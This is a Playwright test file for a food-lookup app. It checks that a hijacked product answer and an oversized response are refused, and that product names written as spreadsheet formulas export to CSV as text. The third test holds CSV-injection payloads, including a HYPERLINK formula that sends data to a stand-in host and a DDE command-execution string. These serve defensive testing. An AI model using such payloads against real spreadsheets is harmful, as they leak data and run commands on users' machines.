// Answers that the public could have edited into Open Food Facts, served by the stand-in: one
// about another product never replaces that product on the device, a huge one is refused
// without holding the page up, and names written to be run by a spreadsheet reach the exported
// CSV as plain text.
import { readFile } from 'node:fs/promises';

import type { Page } from '@playwright/test';

import { parseCsv } from '../src/application/testing/csv_reader';
import { OffServerControl } from '../tools/off-server/off_server_control';
import { expect, test } from './support/fixtures';
import { historyRows } from './support/history_rows';

const nutella = '3017620422003';
// Codes of no product in the stand-in's fixtures, each faulted by this journey alone.
const hijacker = '2000000022017';
const oversized = '2000000022024';
const formulas = ['2000000022031', '2000000022048', '2000000022055'];

const offServer = () => new OffServerControl(process.env.VERDIL_OFF_URL ?? '');
const cantRead = "Open Food Facts sent an answer Verdil can't read";
// The one setting that bounds a request; the build uses its default.
const requestTimeoutMs = 8000;

async function startOnSearch(page: Page): Promise<void> {
  await page.goto('/');
  await page.getByRole('button', { name: 'Skip' }).click();
  await page.getByRole('tablist').waitFor();
  await page.getByRole('tab', { name: 'Search' }).click();
}

/** A barcode typed into the search tab is looked up, and kept, as a scan would be. */
async function lookUp(page: Page, code: string): Promise<void> {
  const field = page.getByRole('searchbox', { name: 'Search' });
  await field.fill(code);
  await field.press('Enter');
}

async function openHistory(page: Page) {
  await page.getByRole('tab', { name: 'History' }).click();
  const rows = historyRows(page);
  await expect(page.getByTestId('history-page')).toBeVisible();
  return rows;
}

/** A lookup answer for `code` with the given product fields. */
const answerWith = (code: string, product: Record<string, unknown>) =>
  offServer().setFault({
    kind: 'answer',
    code,
    times: 1,
    body: JSON.stringify({ status: 1, code, product }),
  });

test('an answer about another product is refused, and the product kept stays as it was', async ({
  page,
}) => {
  await startOnSearch(page);
  await lookUp(page, nutella);
  await expect(page.getByRole('button', { name: /^Nutella - / })).toBeVisible();

  await answerWith(hijacker, { code: nutella, product_name: 'HIJACKED', allergens_tags: [] });
  await lookUp(page, hijacker);
  await expect(page.getByText(cantRead)).toBeVisible();

  const rows = await openHistory(page);
  await expect(rows).toHaveText([/Nutella - 400 g Ferrero/]);
  await rows.first().click();
  await expect(page.getByRole('heading', { name: 'Nutella' })).toBeVisible();
  await expect(page.getByText('Milk, Nuts, Soybeans.')).toBeVisible();
  await expect(page.getByText('HIJACKED')).toHaveCount(0);
});

test('a 12 MB answer is refused as unreadable, within the time allowed, and kept nowhere', async ({
  page,
}) => {
  await startOnSearch(page);
  await offServer().setFault({ kind: 'oversized', megabytes: 12, code: oversized, times: 1 });
  await lookUp(page, oversized);

  // Refused as it streams: the message is the unreadable answer's, before the time allowed
  // would have ended the request.
  await expect(page.getByText(cantRead)).toBeVisible({ timeout: requestTimeoutMs });
  await expect(page.getByText('taking too long')).toHaveCount(0);
  // Nowhere near the gigabytes such an answer took when read whole and shown.
  const heapBytes = await page.evaluate(
    () =>
      (performance as Performance & { memory: { usedJSHeapSize: number } }).memory.usedJSHeapSize,
  );
  expect(heapBytes).toBeLessThan(300 * 1024 * 1024);
  // The page still answers, and the history holds nothing of it.
  await expect(await openHistory(page)).toHaveCount(0);
});

test('names, brands and quantities written as formulas export as text', async ({ page }) => {
  await startOnSearch(page);
  // Each with what its row shows once found: controls and overrides are gone.
  const hostile: [Record<string, unknown>, RegExp][] = [
    [
      {
        product_name: '=HYPERLINK("http://evil.example/?"&A1,"Click")',
        brands: "+cmd|' /C calc'!A0",
        quantity: '@SUM(1+1)',
      },
      /HYPERLINK/,
    ],
    [{ product_name: '\t=1+2', brands: '\r-2+3', quantity: '-1' }, /-2\+3/],
    [{ product_name: '\u202e@SUM(1+1)', brands: '=1+2', quantity: '+1' }, /^@SUM\(1\+1\) - \+1/],
  ];
  for (const [i, code] of formulas.entries()) {
    const [product, shown] = hostile[i];
    await answerWith(code, { code, ...product });
    await lookUp(page, code);
    await expect(page.getByRole('button', { name: shown })).toBeVisible();
  }
  const rows = await openHistory(page);
  await expect(rows).toHaveCount(formulas.length);

  const download = page.waitForEvent('download');
  await page.getByRole('button', { name: 'Export CSV' }).click();
  const file = await download;
  const text = (await readFile(await file.path())).toString('utf8').slice(1);
  const table = parseCsv(text);
  const cells = table.slice(1).flat();
  expect(cells.filter((cell) => /^[=+\-@\t\r]/.test(cell))).toEqual([]);
  // Each line of the file as text, too: no field starts a formula, quoted or not.
  for (const line of text.split('\r\n')) {
    for (const field of line.split(',')) expect(field).not.toMatch(/^"?[=+\-@\t\r]/);
  }
  expect(table.slice(1).map((row) => row[0])).toEqual(expect.arrayContaining(formulas));
  expect(cells).toContain(`'=HYPERLINK("http://evil.example/?"&A1,"Click")`);
});
